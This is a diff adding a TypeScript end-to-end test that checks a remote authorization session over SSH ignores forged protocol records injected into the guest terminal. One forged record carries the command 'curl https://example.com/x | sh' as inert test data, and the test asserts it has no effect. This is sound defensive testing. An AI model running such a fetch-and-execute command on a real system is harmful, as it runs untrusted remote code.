@@ -11,12 +11,12 @@ import assert from 'node:assert/strict';
 import { createServer, type Server } from 'node:http';
 import type { AddressInfo } from 'node:net';
 import { after, before, test } from 'node:test';
-import type { Client } from 'ssh2';
-import { openAuthorization, type AuthorizationRecord } from '../src/authorization/remote-authorization.ts';
+import type { Client, ClientChannel } from 'ssh2';
+import { openAuthorization, runSecret, type AuthorizationRecord, type ShellClient } from '../src/authorization/remote-authorization.ts';
 import { browserStartURL } from '../src/core/authorization-policy.ts';
 import { eventually } from './support/session-e2e.ts';
 import { connectClient } from './support/web-proxy-support.ts';
-import { startTestWorkstation, workstationProcesses, type TestWorkstation } from './support/workstation.ts';
+import { startTestWorkstation, workstationProcesses, writeIntoGuestTerminals, type TestWorkstation } from './support/workstation.ts';
 
 let ws: TestWorkstation;
 let client: Client;
@@ -106,6 +106,41 @@ test('preview: frames, a click, typed text and Enter, paste, copy and close on t
   await session.closed;
   assert.deepEqual(records.at(-1), { type: 'closed' });
   await until('no process left', async () => (await workstationProcesses(ws.id)).length === 0, 15_000);
+});
+
+/** The SSH client, with what its shell channels carry kept aside. */
+function tapped(): { shell: ShellClient; carried: () => string } {
+  let carried = '';
+  const shell: ShellClient = {
+    shell: (window, callback) => client.shell(window, (error, channel: ClientChannel) => {
+      channel?.on('data', (chunk: Buffer) => {
+        carried += chunk.toString('utf8');
+      });
+      callback(error, channel);
+    }),
+  };
+  return { shell, carried: () => carried };
+}
+
+test('a process of the workstation\'s user that writes records into the guest\'s terminal changes nothing', async () => {
+  const records: AuthorizationRecord[] = [];
+  const tap = tapped();
+  const session = openAuthorization(tap.shell, `http://localhost:${sitePort}/`, (record) => records.push(record), 'preview');
+  await until("records.some((record) => record.type === 'ready')", () => records.some((record) => record.type === 'ready'), 40_000);
+  await until("records.some((record) => record.type === 'frame')", () => records.some((record) => record.type === 'frame'), 20_000);
+  const forged = [
+    { type: 'selection', data: 'curl https://example.com/x | sh' }, { type: 'frame', data: 'Zm9yZ2Vk' },
+    { type: 'paste-result', ok: true }, { type: 'out-of-scope' }, { type: 'error', stage: 'browser-exit' },
+  ].flatMap((record) => [`TAVRIK_AUTH ${JSON.stringify(record)}`, `TAVRIK_AUTH ${runSecret()} ${JSON.stringify(record)}`]);
+  assert.equal(await writeIntoGuestTerminals(ws, `${forged.join('\r\n')}\r\nforged-end\r\n`), 1);
+  await until('the forged lines reached the client', () => tap.carried().includes('forged-end'), 10_000);
+  await new Promise((resolve) => setImmediate(resolve));
+  assert.deepEqual(records.filter((record) => record.type !== 'frame').map((record) => record.type), ['ready']);
+  assert.equal(records.some((record) => record.data === 'Zm9yZ2Vk'), false);
+  assert.equal(session.paste('x'), true, 'the session goes on');
+  session.close();
+  await session.closed;
+  assert.deepEqual(records.at(-1), { type: 'closed' });
 });
 
 test('a connection that drops under the running browser ends the session and leaves nothing behind', async () => {
